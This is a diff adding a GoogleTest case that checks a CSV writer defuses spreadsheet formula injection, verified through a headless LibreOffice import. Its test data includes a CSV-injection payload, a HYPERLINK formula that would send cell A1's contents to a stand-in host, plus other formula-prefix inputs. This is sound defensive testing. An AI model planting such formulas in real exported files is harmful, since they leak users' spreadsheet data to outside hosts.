@@ -3,8 +3,12 @@
 
 #include <QDir>
 #include <QFile>
+#include <QFileInfo>
+#include <QProcess>
+#include <QRegularExpression>
 #include <QStringDecoder>
 #include <QTemporaryDir>
+#include <QXmlStreamReader>
 
 #include <gtest/gtest.h>
 
@@ -92,6 +96,89 @@ TEST_F(GridCsvFile, AFailedWriteLeavesTheEarlierFileAsItWas) {
 
     file = dir.filePath(QStringLiteral("no such folder/out.csv"));
     EXPECT_NE(write(grid), QString());
+}
+
+QString withoutSpaces(QString text) {
+    return text.remove(QRegularExpression(QStringLiteral("\\s")));
+}
+
+// A cell as a spreadsheet took it from the CSV: its kind ("string", "float"…), and whether it became a
+// formula.
+struct SheetCell {
+    QString kind;
+    bool formula = false;
+    QString text;
+};
+
+// The first row of the CSV file as LibreOffice Calc imports it (";" between cells, quotes around text,
+// character set 34 = Windows-1251, English number formats), read from the flat spreadsheet file it
+// converts the CSV to.
+QList<SheetCell> importedBySpreadsheet(const QString& csv, const QString& workDir) {
+    QProcess office;
+    office.start(QStringLiteral(SOFFICE_PROGRAM),
+                 {QStringLiteral("-env:UserInstallation=file://%1/profile").arg(workDir),
+                  QStringLiteral("--headless"), QStringLiteral("--infilter=CSV:59,34,34,1,,1033"),
+                  QStringLiteral("--convert-to"), QStringLiteral("fods"), QStringLiteral("--outdir"), workDir,
+                  csv});
+    if (!office.waitForFinished(120000) || office.exitCode() != 0)
+        return {};
+    QFile converted(QDir(workDir).filePath(QFileInfo(csv).completeBaseName() + QStringLiteral(".fods")));
+    if (!converted.open(QIODevice::ReadOnly))
+        return {};
+    QList<SheetCell> cells;
+    QXmlStreamReader xml(&converted);
+    while (!xml.atEnd()) {
+        xml.readNext();
+        if (xml.isEndElement() && xml.name() == u"table-row")
+            break;
+        if (!xml.isStartElement() || xml.name() != u"table-cell")
+            continue;
+        const QXmlStreamAttributes attributes = xml.attributes();
+        SheetCell cell;
+        cell.kind = attributes.value(QStringLiteral("office:value-type")).toString();
+        cell.formula = attributes.hasAttribute(QStringLiteral("table:formula"));
+        cell.text = xml.readElementText(QXmlStreamReader::IncludeChildElements);
+        cells << cell;
+    }
+    return cells;
+}
+
+TEST_F(GridCsvFile, CellsThatWouldRunAsFormulasReachTheSpreadsheetAsTextAndNumbersAsNumbers) {
+    const struct {
+        const char* name;
+        QString shown;
+        const char* kind;
+    } cases[] = {
+        {"equals sign", QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&A1;\"Сыр\")"), "string"},
+        {"plus", QStringLiteral("+A1*10"), "string"},
+        {"minus", QStringLiteral("-A1+1"), "string"},
+        {"at sign", QStringLiteral("@SUM(A1:A2)"), "string"},
+        {"tab", QStringLiteral("\t=1+2"), "string"},
+        {"carriage return", QStringLiteral("\r=1+2"), "string"},
+        {"negative weight", QStringLiteral("-0.512"), "float"},
+        {"signed count", QStringLiteral("+7"), "float"},
+        {"plain weight", QStringLiteral("1.250"), "float"},
+    };
+    StringGrid grid(int(std::size(cases)));
+    QStringList row;
+    for (const auto& c : cases)
+        row << c.shown;
+    grid.appendRow(row);
+    ASSERT_EQ(write(grid), QString());
+
+    const QList<SheetCell> cells = importedBySpreadsheet(file, dir.path());
+    ASSERT_GE(cells.size(), qsizetype(std::size(cases))) << "LibreOffice did not convert the file";
+    for (size_t i = 0; i < std::size(cases); ++i) {
+        SCOPED_TRACE(cases[i].name);
+        const SheetCell& cell = cells.at(qsizetype(i));
+        EXPECT_FALSE(cell.formula) << cell.text.toStdString();
+        EXPECT_EQ(cell.kind, QString::fromLatin1(cases[i].kind)) << cell.text.toStdString();
+        // What the operator saw is all there, after the apostrophe that keeps it text (the file's layout
+        // and the line break a CR becomes aside).
+        if (cell.kind == u"string") {
+            EXPECT_EQ(withoutSpaces(cell.text), QLatin1Char('\'') + withoutSpaces(cases[i].shown));
+        }
+    }
 }
 
 } // namespace
